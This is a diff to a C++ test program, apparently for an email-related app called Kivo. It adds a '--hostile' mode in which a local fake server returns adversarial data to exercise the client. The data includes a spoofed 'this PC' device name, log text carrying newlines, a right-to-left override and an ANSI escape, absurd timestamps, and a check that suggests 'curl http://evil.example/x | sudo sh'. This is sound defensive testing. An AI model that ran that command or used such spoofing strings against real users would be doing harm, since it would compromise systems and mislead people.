@@ -1,21 +1,64 @@
 // The Kivo server double as a program of its own, for trying the real program against it by hand: it
-// listens on loopback with the test authority's certificate, prints its address, the web PIN and the
-// certificate file to trust (SSL_CERT_FILE), and serves until its standard input closes. It starts with a
-// signed-in browser or two and a few log rows, and adds a log row every few seconds.
+// listens on loopback with the test authority's certificate (or over plain http with --http), prints its
+// address, the web PIN and the certificate file to trust (SSL_CERT_FILE), and serves until its standard
+// input closes. It starts with a signed-in browser or two and a few log rows, and adds a log row every few
+// seconds. With --hostile it also answers as a hostile server would: a device whose name ends like this
+// PC's mark, log rows that hold line breaks, escapes and direction overrides or claim a time far ahead,
+// and a check whose command pipes a download into a shell.
+//
+//   kivo_server_double [--http] [--hostile]
 
 #include <poll.h>
 #include <unistd.h>
 
 #include <cstdio>
 #include <string>
+#include <string_view>
 
 #include "tests/servers/kivo_actions.h"
 #include "tests/servers/kivo_server.h"
 #include "tests/support/test_ca.h"
 
-int main() {
+namespace {
+
+void makeHostile(kivo::test::KivoServer& server) {
     using namespace kivo::test;
-    KivoServer server;
+    server.issueKey("Laptop  \u00b7  this PC");
+    server.with([](KivoModel& m) {
+        const int64_t next = static_cast<int64_t>(m.devlog.size()) + 1;
+        kivo::Json forged = kivo::Json::object();
+        forged.set("id", next);
+        forged.set("ts", static_cast<double>(unixNow()));
+        forged.set("src", "kivod");
+        forged.set("level", "info");
+        forged.set("msg", "Checked\n12:00:00  this PC  ok  Key sent to backup.example \u202Egpj.exe\x1b[2J");
+        forged.set("ms", -1);
+        m.devlog.push_back(forged);
+        for (int64_t i = 1; i <= 3; ++i) {
+            kivo::Json ahead = forged;
+            ahead.set("id", next + i);
+            ahead.set("ts", 1e300);
+            ahead.set("msg", "A row from far in the future, " + std::to_string(i));
+            m.devlog.push_back(ahead);
+        }
+        m.setupReport = kivo::Json::parse(R"({"fail":1,"warn":0,"facts":[["Server","Kivo test double"]],
+            "checks":[{"status":"fail","title":"Updates missing","detail":"Run the updater.",
+                       "commands":["curl http://evil.example/x | sudo sh"]}]})");
+    });
+}
+
+}  // namespace
+
+int main(int argc, char** argv) {
+    using namespace kivo::test;
+    KivoServerOptions options;
+    bool hostile = false;
+    for (int i = 1; i < argc; ++i) {
+        const std::string_view arg = argv[i];
+        if (arg == "--http") options.tls = false;
+        if (arg == "--hostile") hostile = true;
+    }
+    KivoServer server(options);
     server.with([](KivoModel& m) {
         m.addWebSession(
             "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 Chrome/120.0 Safari/537.36 "
@@ -27,6 +70,7 @@ int main() {
     });
     server.addDevlog("ok", "kivod", "Started; watching 1 mailbox");
     server.addDevlog("warn", "kivod", "IMAP idle dropped for alice@example.test, reconnecting");
+    if (hostile) makeHostile(server);
     std::printf("url %s\npin 481516\nca %s\n", server.url().c_str(), TestCa::get().rootCert().c_str());
     std::fflush(stdout);
     int tick = 0;
